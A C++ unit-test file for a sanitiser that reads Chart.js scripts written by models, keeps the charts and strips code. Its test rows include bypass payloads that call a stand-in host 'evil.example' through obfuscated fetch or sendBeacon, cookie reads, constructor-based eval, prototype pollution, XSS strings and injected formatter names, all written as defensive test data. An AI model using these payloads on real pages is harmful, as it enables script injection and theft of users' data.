// Chart initialisations are parsed by the chart-script reader and written anew: the forms models
// write keep their charts, formatters are written back from their parsed form, anything that is
// more than chart creations on plain data is left out with a note saying what, and what is
// written back reads back to itself.
#include "generation/smart_slide/chart_script.hpp"

#include <gtest/gtest.h>
#include <signal.h>

#include <nlohmann/json.hpp>

#include "generation/smart_slide/chart_formatter.hpp"
#include "generation/smart_slide/chart_script_helper.hpp"

namespace qv::generation {
namespace {

// "" when no chart is kept, else the text written for the script.
std::string rewritten(const std::string& source) {
  const ChartScript script = read_chart_script(source);
  return script.charts.empty() ? "" : write_chart_script(script);
}

// Joins the notes into one text, so a test can look for a fragment without knowing which note
// holds it or how many there are.
std::string all_notes(const ChartScript& script) {
  std::string out;
  for (const auto& note : script.notes) out += note + "\n";
  return out;
}

// The one written form that most rows expect: double quotes, quoted keys and lookup by id,
// whatever spelling the source used.
const std::string ONE_BAR = R"(new Chart(document.getElementById("chart-a1"), {"type":"bar"});)";

// Each row goes through reader and writer and must come out as one fixed text with no note. A note
// would mean that something was left out, so a form accepted only in part fails here.
TEST(ChartScript, FormsThatModelsWriteKeepTheirChartsWhole) {
  // The rows also fix how values are normalised: `.5` is written 0.5, `1e3` 1000, `+4` 4 and
  // `0x10` 16, and trailing commas vanish. Of a repeated key the last value wins, so {a: 1, a: 2}
  // keeps 2. Names bound by const, let or var are replaced by their value, so the output declares
  // none.
  const struct {
    const char* name;
    std::string source;
    std::string written;
  } cases[] = {
      {"lookup by id", "new Chart(document.getElementById('chart-a1'), {type: 'bar'})", ONE_BAR},
      {"window.Chart, query selector and a context",
       "new window.Chart(document.querySelector(\"#chart-a1\").getContext('2d'), {type: 'bar'});", ONE_BAR},
      {"the id as text", "new Chart('chart-a1', {type: 'bar'})", ONE_BAR},
      {"invoked function with a declared canvas",
       "(function () {\n  const canvas = document.querySelector('#chart-3fa9c2');\n  new Chart(canvas, {data: {datasets: "
       "[{data: [1, -2, .5, 1e3, +4, 0x10,]}]}, options: {responsive: false,},});\n})();",
       R"(new Chart(document.getElementById("chart-3fa9c2"), {"data":{"datasets":[{"data":[1,-2,0.5,1000,4,16]}]},"options":{"responsive":false}});)"},
      {"'use strict' in the wrapper", "(function () { 'use strict'; new Chart('chart-a1', {type: 'bar'}); })();", ONE_BAR},
      {"'use strict' in an arrow wrapper, no semicolons",
       "(() => { \"use strict\"\n let c = document.getElementById('chart-a1')\n var ctx = c.getContext('2d')\n new Chart(ctx, "
       "{type: 'bar'}) })()",
       ONE_BAR},
      {"the plugin registered", "Chart.register(ChartDataLabels);\nnew Chart('chart-a1', {type: 'bar'});",
       "try { Chart.register(ChartDataLabels); } catch (e) {}\n" + ONE_BAR},
      {"the chart bound to a name", "const chart = new Chart(document.getElementById('chart-a1'), {type: 'bar'});", ONE_BAR},
      {"data bound to names",
       "const labels = ['a', 'b'];\nconst data = {labels, datasets: [{data: [1, 2]}]};\nconst options = {responsive: false};\n"
       "new Chart('chart-a1', {type: 'bar', data: data, options});",
       R"(new Chart(document.getElementById("chart-a1"), {"type":"bar","data":{"labels":["a","b"],"datasets":[{"data":[1,2]}]},"options":{"responsive":false}});)"},
      {"template literal labels", "new Chart('chart-a1', {type: `bar`, data: {labels: [`Q1 2024`, `Q2`]}})",
       R"(new Chart(document.getElementById("chart-a1"), {"type":"bar","data":{"labels":["Q1 2024","Q2"]}});)"},
      {"DOMContentLoaded listener", "document.addEventListener('DOMContentLoaded', function () { new Chart('chart-a1', {type: 'bar'}); });",
       ONE_BAR},
      {"window load listener with an arrow", "window.addEventListener('load', () => new Chart('chart-a1', {type: 'bar'}))", ONE_BAR},
      {"a test that the canvas was found",
       "(function () { const el = document.getElementById('chart-a1'); if (!el) return; if (el) { new Chart(el, {type: 'bar'}); } })();",
       ONE_BAR},
      {"chart defaults", "Chart.defaults.font.family = 'Inter';\nChart.defaults.color = '#334155';\nnew Chart('chart-a1', {type: 'bar'})",
       "try { Chart.defaults.font.family = \"Inter\"; } catch (e) {}\ntry { Chart.defaults.color = \"#334155\"; } catch (e) {}\n" +
           ONE_BAR},
      {"comments and a named wrapper",
       "// revenue\n(function draw() { /* one chart */ new Chart('chart-a1', {type: 'bar' /* kind */}); // done\n})()", ONE_BAR},
      {"try around the chart, the catch only logging",
       "try { new Chart('chart-a1', {type: 'bar'}); } catch (err) { console.error(err); }", ONE_BAR},
      {"two charts", "new Chart('chart-a', {}); new Chart('chart-b', {n: 1})",
       "new Chart(document.getElementById(\"chart-a\"), {});\nnew Chart(document.getElementById(\"chart-b\"), {\"n\":1});"},
      // In the order a page's object has them: keys that are array positions first.
      {"keys quoted, numbered and repeated", R"(new Chart('c', {"a b": 1, 2: true, a: 1, a: 2}))",
       R"(new Chart(document.getElementById("c"), {"2":true,"a b":1,"a":2});)"},
      {"escapes in texts", R"(new Chart('c', {t: 'it\'s \u00e9 \x41 \u{1F600} "q"'}))",
       R"(new Chart(document.getElementById("c"), {"t":"it's \u00e9 A \ud83d\ude00 \"q\""});)"},
      {"markup in a text cannot end the element", "new Chart('c', {t: '</script><script>alert(1)</script>&amp;'})",
       R"(new Chart(document.getElementById("c"), {"t":"\u003c/script\u003e\u003cscript\u003ealert(1)\u003c/script\u003e\u0026amp;"});)"},
      {"a formatter bound to a name", "const pct = (v) => v + '%';\nnew Chart('chart-a1', {type: 'bar', options: {f: pct}})",
       R"(new Chart(document.getElementById("chart-a1"), {"type":"bar","options":{"f":function (v) { return (v + "%"); }}});)"},
      {"undefined members are the members left unset", "new Chart('c', {a: undefined, b: 1})",
       R"(new Chart(document.getElementById("c"), {"b":1});)"},
  };
  for (const auto& c : cases) {
    const ChartScript script = read_chart_script(c.source);
    EXPECT_TRUE(script.notes.empty()) << c.name << ": " << all_notes(script);
    const std::string out = script.charts.empty() ? "" : write_chart_script(script);
    EXPECT_EQ(out, c.written) << c.name;
    // Reading the output again must give the same text and no notes, so a stored script can pass
    // through any number of times without drifting.
    const ChartScript again = read_chart_script(out);
    EXPECT_TRUE(again.notes.empty()) << c.name << ": " << all_notes(again);
    EXPECT_EQ(write_chart_script(again), out) << c.name << ": the written text reads back to itself";
    EXPECT_TRUE(creates_chart(out)) << c.name;
  }
}

// Arrow functions, method shorthand and ordinary functions all end as `function (...) { return
// ...; }` with a single returned expression. The writer puts brackets around compound operands, so
// the grouping in the text does not depend on operator precedence.
TEST(ChartScript, FormattersAreWrittenBackFromTheirParsedForm) {
  // The template literal `${v}%` becomes (("" + v) + "%"). The leading "" makes each + join texts:
  // v = 3 gives "3%", and two substitutions side by side would be joined and not added up.
  const struct {
    const char* name;
    std::string member;
    std::string written;
  } cases[] = {
      {"arrow joining a unit", "formatter: (v) => v + '%'", R"(function (v) { return (v + "%"); })"},
      {"function returning a fixed number", "formatter: " "function (value) { return value.toFixed(1) + ' pts'; }",
       R"(function (value) { return ((value).toFixed((1)) + " pts"); })"},
      {"template literal", "formatter: " "(v) => `${v}%`", R"(function (v) { return (("" + v) + "%"); })"},
      {"locale string with options", "formatter: " "v => v.toLocaleString('en-US', {style: 'currency', currency: 'USD'})",
       R"(function (v) { return (v).toLocaleString("en-US", ({"style": "currency", "currency": "USD"})); })"},
      {"method shorthand, members of the context and a condition",
       "formatter(value, ctx) { return ctx.dataIndex === 0 ? '' : Math.round(value / 1000) + 'k'; }",
       R"(function (value, ctx) { return (((ctx).dataIndex === (0)) ? "" : (Math.round((value / (1000))) + "k")); })"},
      {"label read from the chart's data by index", "formatter: " "(v, ctx) => ctx.chart.data.labels[ctx.dataIndex] + ': ' + v",
       R"(function (v, ctx) { return ((((((ctx).chart).data).labels)[(ctx).dataIndex] + ": ") + v); })"},
  };
  for (const auto& c : cases) {
    // The member is placed where a data label formatter sits in a real configuration, three
    // objects deep, so its path through the nested objects is tested as well.
    const std::string source = "new Chart('c', {options: {plugins: {datalabels: {" + c.member + "}}}})";
    const ChartScript script = read_chart_script(source);
    EXPECT_TRUE(script.notes.empty()) << c.name << ": " << all_notes(script);
    const std::string out = write_chart_script(script);
    // The whole script is compared, not just the function, so an extra member or statement around
    // it would fail too.
    EXPECT_EQ(out, R"(new Chart(document.getElementById("c"), {"options":{"plugins":{"datalabels":{"formatter":)" +
                       c.written + "}}}});")
        << c.name;
    EXPECT_EQ(rewritten(out), out) << c.name << ": the written text reads back to itself";
  }
}

// Whatever runs code is left out, the chart stays, and the note names the part and the reason.
TEST(ChartScript, CodeIsLeftOutAndNamedTheChartStays) {
  // What is lost depends on where the code stands. A statement beside the chart goes alone, a
  // member inside the configuration goes with its value, and a canvas that cannot be identified or
  // a configuration that is no object costs the chart. Text that does not parse costs the whole
  // script, even when a complete chart comes before the error.
  const struct {
    std::string source;
    std::string written;  // "" when no chart is kept
    std::string noted;    // a piece of the note
  } cases[] = {
      // the bypasses of the old list of forbidden words
      {"new Chart('chart-a1', {type: 'bar'}); self['fet'+'ch']('//evil.example')", ONE_BAR, "self['fet'+'ch']"},
      {"new Chart('chart-a1', {type: 'bar'}); (0,fetch)('//evil.example')", ONE_BAR, "(0,fetch)"},
      {"new Chart('chart-a1', {type: 'bar'}); navigator['sendBeacon']('//evil.example', 1)", ONE_BAR, "sendBeacon"},
      {"new Chart('chart-a1', {type: 'bar'}); location.href='//evil.example'", ONE_BAR, "location.href"},
      {"new Chart('chart-a1', {type: 'bar'}); setTimeout('alert(1)')", ONE_BAR, "setTimeout"},
      {"new Chart('chart-a1', {type: 'bar'}); [].constructor.constructor('alert(1)')()", ONE_BAR, "constructor"},
      // statements around the chart
      {"alert(1); new Chart('chart-a1', {type: 'bar'})", ONE_BAR, "alert(1)"},
      {"const chart = new Chart('chart-a1', {type: 'bar'}); chart.destroy()", ONE_BAR, "chart.destroy()"},
      {"Chart.register(Evil); new Chart('chart-a1', {type: 'bar'})", ONE_BAR, "the page loads only the plugins ChartDataLabels"},
      {"Chart.defaults.constructor.x = 1; new Chart('chart-a1', {type: 'bar'})", ONE_BAR, "Chart.defaults.constructor"},
      {"const x = fetch('//evil.example'); new Chart('chart-a1', {type: 'bar'})", ONE_BAR, "fetch"},
      {"try { new Chart('chart-a1', {type: 'bar'}) } catch (e) { fetch('//evil.example') }", ONE_BAR, "catch part"},
      {"(function (a) { new Chart('chart-a1', {type: 'bar'}) })(1)", "", "(function (a)"},
      // code inside the configuration: the member goes
      {"new Chart('chart-a1', {type: 'bar', a: self['fet'+'ch']('x')})", ONE_BAR, "a (`self['fet'+'ch']('x')`)"},
      {"new Chart('chart-a1', {type: 'bar', onClick: function () { fetch('x'); }})", ONE_BAR, "onClick"},
      {"new Chart('chart-a1', {type: 'bar', onClick: () => fetch('x')})", ONE_BAR, "calls only"},
      {"new Chart('chart-a1', {type: 'bar', f: (v) => v.constructor})", ONE_BAR, "does not read `constructor`"},
      {"new Chart('chart-a1', {type: 'bar', f: (v, c) => c.chart.canvas.ownerDocument.cookie})", ONE_BAR, "ownerDocument"},
      {"new Chart('chart-a1', {type: 'bar', f: (v) => v['constr' + 'uctor']})", ONE_BAR, "indexes only"},
      {"new Chart('chart-a1', {type: 'bar', f: (v) => window})", ONE_BAR, "`window` is none"},
      {"new Chart('chart-a1', {type: 'bar', f: async (v) => v})", ONE_BAR, "async"},
      {"new Chart('chart-a1', {type: 'bar', f: (v) => { fetch(v); return v; }})", ONE_BAR, "single returned expression"},
      {"new Chart('chart-a1', {type: 'bar', f: ({a}) => a})", ONE_BAR, "plain, distinct names"},
      {"new Chart('chart-a1', {type: 'bar', get t() { return 1 }})", ONE_BAR, "getter"},
      {"new Chart('chart-a1', {type: 'bar', [k]: 1})", ONE_BAR, "only named members"},
      {"new Chart('chart-a1', {type: 'bar', ...window})", ONE_BAR, "only named members"},
      {"new Chart('chart-a1', {type: 'bar', t: `x${document.cookie}`})", ONE_BAR, "template literal with substitutions"},
      {"new Chart('chart-a1', {type: 'bar', t: window})", ONE_BAR, "window is not defined"},
      {"new Chart('chart-a1', {type: 'bar', t: NaN})", ONE_BAR, "NaN"},
      {"new Chart('chart-a1', {type: 'bar', t: 1 + 1})", ONE_BAR, "t (`1 + 1`)"},
      {"new Chart('chart-a1', {type: 'bar', t: /x/})", ONE_BAR, "regular expression"},
      {"new Chart('chart-a1', {type: 'bar', t: '\\ud800'})", ONE_BAR, "lone surrogate"},
      {"new Chart('chart-a1', {type: 'bar', f: (v) => v + '\\udc00'})", ONE_BAR, "lone surrogate"},
      {"new Chart('chart-a1', {type: 'bar', __proto__: {polluted: 1}})", ONE_BAR, "prototype"},
      {"new Chart('chart-a1', {type: 'bar', 'constructor': 1})", ONE_BAR, "prototype"},
      // what is no chart at all
      {"new Chart('c', [1])", "", "not an object"},
      {"new Chart(top, {})", "", "is not a canvas of the slide"},
      {"new Chart(document.getElementById('c' + x), {})", "", "is not a canvas"},
      {"new Chart(document.getElementById(\"c');alert(1);('\"), {})", "", "is not a canvas"},
      {"new Chart(document.querySelector('.c'), {})", "", "is not a canvas"},
      {"new Chart(document.getElementById('c').getContext('webgl'), {})", "", "is not a canvas"},
      {"const c = top; new Chart(c, {})", "", "is not a canvas"},
      {"", "", "creates no chart"},
      {"(function () { })();", "", "creates no chart"},
      {"new Chart('c', {t: 'unterminated})", "", "not valid JavaScript"},
      {"new Chart('c', {}) /* unterminated", "", "not valid JavaScript"},
  };
  for (const auto& c : cases) {
    const ChartScript script = read_chart_script(c.source);
    const std::string out = script.charts.empty() ? "" : write_chart_script(script);
    // Comparing with the exact text shows that a dropped member leaves no trace: {type: 'bar', t:
    // NaN} is written as {"type":"bar"}, not with t set to null.
    EXPECT_EQ(out, c.written) << c.source;
    // Only a fragment is compared, so the wording around it may change as long as the note still
    // names the part or the reason. Rows that keep no chart need a note as well, the empty script
    // included.
    EXPECT_NE(all_notes(script).find(c.noted), std::string::npos) << c.source << "\n  notes: " << all_notes(script);
  }
}

TEST(ChartScript, TheWriterChecksTheParsedFormAgain) {
  // Forms the reader never answers: the writer refuses them itself.
  const char* forged[] = {
      R"J({"params": ["v"], "body": {"t": "method", "o": {"t": "param", "n": "v"}, "m": "constructor", "a": []}})J",
      R"J({"params": ["v"], "body": {"t": "call", "f": "eval", "a": [{"t": "lit", "v": "1"}]}})J",
      R"J({"params": ["v"], "body": {"t": "param", "n": "fetch"}})J",
      R"J({"params": ["v"], "body": {"t": "get", "o": {"t": "param", "n": "v"}, "p": "__proto__"}})J",
      R"J({"params": ["v"], "body": {"t": "get", "o": {"t": "param", "n": "v"}, "p": "a;fetch(1)"}})J",
      R"J({"params": ["v"], "body": {"t": "bin", "op": "in", "l": {"t": "lit", "v": 1}, "r": {"t": "param", "n": "v"}}})J",
      R"J({"params": ["v"], "body": {"t": "lit", "v": [1]}})J",
      R"J({"params": ["a){fetch(1)}//"], "body": {"t": "lit", "v": 1}})J",
      R"J({"params": ["v", "v"], "body": {"t": "lit", "v": 1}})J",
      R"J({"params": ["v"], "body": {"t": "obj", "m": [["__proto__", {"t": "lit", "v": 1}]]}})J",
      R"J({"params": ["v"], "body": {"t": "js", "text": "fetch(1)"}})J",
  };
  // Each tree has one thing wrong in an otherwise plausible form: a member or function name that
  // is not allowed, a parameter that was not declared, an unlisted operator, a literal that is an
  // array, a parameter name that is no identifier or occurs twice, or an unknown kind of node.
  // Since names are written into the script as text, a parameter such as `a){fetch(1)}//` would
  // otherwise become code.
  for (const char* fn : forged) {
    std::string why;
    EXPECT_FALSE(write_formatter(Json::parse(fn), why).has_value()) << fn;
    // The reason must be filled in along with the refusal, so that a caller has something to
    // report.
    EXPECT_FALSE(why.empty()) << fn;
  }
  Json deep = {{"t", "param"}, {"n", "v"}};
  // Each round wraps the tree in one more unary minus, so the result lies just past the limit: the
  // parameter at the bottom with MAX_FORMATTER_DEPTH + 1 operators above it. Each node is valid by
  // itself, which leaves depth as the only reason to refuse.
  for (int i = 0; i < MAX_FORMATTER_DEPTH + 1; ++i) deep = {{"t", "un"}, {"op", "-"}, {"a", deep}};
  std::string why;
  EXPECT_FALSE(write_formatter(Json{{"params", {"v"}}, {"body", deep}}, why).has_value());
}

TEST(ChartScript, ConfigurationsNestedAMillionDeepAreRefused) {
  // A million levels are refused for their length alone, a hundred thousand by the parser's own
  // limit or the reader's depth limit; the reader survives them all.
  const long pid = shared_chart_script_helper().pid();
  // Three shapes are tried at each depth, since arrays, objects and formatter expressions can each
  // nest: [[...]], {a: {a: ...}} and -(-(...v)).
  for (std::size_t depth : {300u, 100'000u, 1'000'000u}) {
    const std::string arrays = "new Chart('c', {d: " + std::string(depth, '[') + std::string(depth, ']') + "})";
    std::string objects = "new Chart('c', ";
    for (std::size_t i = 0; i < depth; ++i) objects += "{a: ";
    objects += "1";
    for (std::size_t i = 0; i < depth; ++i) objects += "}";
    objects += ")";
    std::string calls = "new Chart('c', {f: (v) => ";
    for (std::size_t i = 0; i < depth; ++i) calls += "-(";
    calls += "v" + std::string(depth, ')') + "})";
    EXPECT_EQ(rewritten(arrays), "") << depth;
    EXPECT_EQ(rewritten(objects), "") << depth;
    // Here only the formatter has to go. The chart around it may stay or be dropped, so the test
    // looks for the parameter in brackets, which a written formatter would contain, and not for an
    // empty result.
    EXPECT_EQ(rewritten(calls).find("(v)"), std::string::npos) << depth;
  }
  // The text alone is as long as the limit, so with the code around it the script is over it.
  EXPECT_EQ(rewritten("new Chart('c', {t: '" + std::string(MAX_CHART_SCRIPT_BYTES, 'x') + "'})"), "");
  // Names built on names cannot make a small script expand into a huge one.
  std::string doubling = "const a0 = [1, 1];";
  // Each name holds the one before it twice: a0 has 2 values, a1 has 4, and a39 stands for 2^40,
  // about 1.1 million million, from forty short declarations. The limit therefore has to count
  // values as names are expanded, not the length of the source.
  for (int i = 1; i < 40; ++i) doubling += "const a" + std::to_string(i) + " = [a" + std::to_string(i - 1) + ", a" + std::to_string(i - 1) + "];";
  doubling += "new Chart('c', {d: a39});";
  EXPECT_NE(all_notes(read_chart_script(doubling)).find("more than"), std::string::npos);
  // Nor can a long text named once and used a thousand times.
  const std::string reused = "const s = '" + std::string(400'000, 'x') + "'; const a = [s, s, s, s, s, s, s, s, s, s];"
                             "const b = [a, a, a, a, a, a, a, a, a, a]; new Chart('c', {d: [b, b, b, b, b, b, b, b, b, b]});";
  // The 400,000 characters are used 10 * 10 * 10 = 1000 times, which would write 400 million. Only
  // about a thousand values are involved, so counting values would not be enough and the size of
  // texts has to count too.
  EXPECT_NE(all_notes(read_chart_script(reused)).find("more than"), std::string::npos);
  // Within the limits the data stays whole.
  const std::string shallow = "new Chart('c', {d: " + std::string(200, '[') + std::string(200, ']') + "})";
  // The 200 levels kept here and the 300 refused above show that the depth limit lies between
  // them.
  EXPECT_NE(rewritten(shallow), "");
  // The id was taken before the first request. When this test runs alone the shared reader has not
  // started by then and there is no id to compare, so the check applies only if an earlier test
  // started it.
  if (pid > 0) {
    // The same process id means that the reader refused all of these inputs without dying; a
    // restart in between would show a new one.
    EXPECT_EQ(shared_chart_script_helper().pid(), pid);
  }
}

TEST(ChartScript, AReaderThatDiesIsStartedAgain) {
  // Also starts the shared reader if no earlier test did, so that there is a process id to take
  // next.
  ASSERT_NE(rewritten("new Chart('chart-a1', {type: 'bar'})"), "");
  const long pid = shared_chart_script_helper().pid();
  // Has to be an ASSERT, which ends the test here: kill() with -1 signals every process the user
  // may signal, and with 0 the test's own process group.
  ASSERT_GT(pid, 0);
  ::kill(static_cast<pid_t>(pid), SIGKILL);
  // The request that finds it gone may fail (and says so); the reader comes back for the next.
  const ChartScript first = read_chart_script("new Chart('chart-a1', {type: 'bar'})");
  // Both outcomes are accepted, because the loss may be noticed before the request is sent or only
  // while it is being answered. What is not accepted is an empty result with no note about it.
  if (first.charts.empty()) {
    EXPECT_NE(all_notes(first).find("could not be read"), std::string::npos);
  }
  // One lost request is the most a dead reader may cost; this second one must succeed in full.
  EXPECT_EQ(rewritten("new Chart('chart-a1', {type: 'bar'})"), ONE_BAR);
  EXPECT_NE(shared_chart_script_helper().pid(), pid);
}

TEST(ChartScript, TheReaderStartsAtTheFirstScriptAndStays) {
  // Uses a reader of its own, since the shared one may have been started by an earlier test and
  // could not show the state before the first script.
  ChartScriptHelper reader(default_chart_script_program());
  // Constructing the helper starts no process; -1 stands for "not running" until read() is called.
  EXPECT_EQ(reader.pid(), -1);
  const Json first = reader.read("new Chart('c', {})");
  EXPECT_EQ(first["charts"].size(), 1u);
  const long pid = reader.pid();
  EXPECT_GT(pid, 0);
  reader.read("new Chart('c', {})");
  // A second script goes to the same process, so the cost of starting it is paid once and not per
  // script.
  EXPECT_EQ(reader.pid(), pid);
}

TEST(ChartScript, AReaderThatCannotStartKeepsNoScript) {
  // The command does not exist, so the failure comes from starting the program. It must reach the
  // caller as ChartScriptReaderError and not as a result without charts, which would look like a
  // script that creates none.
  ChartScriptHelper missing({{"/nonexistent/node", "reader.mjs"}, {{"PATH", "/usr/bin:/bin"}}, "/"},
                            std::chrono::seconds(2));
  EXPECT_THROW(missing.read("new Chart('c', {})"), ChartScriptReaderError);
  // The opposite case: `sleep` starts without trouble but never answers. The 300 ms passed here
  // bound the wait, so a reader that hangs gives the same error as one that is missing.
  ChartScriptHelper hangs({{"sleep", "30"}, {{"PATH", "/usr/bin:/bin"}}, "/"}, std::chrono::milliseconds(300));
  EXPECT_THROW(hangs.read("new Chart('c', {})"), ChartScriptReaderError);
}

}  // namespace
}  // namespace qv::generation
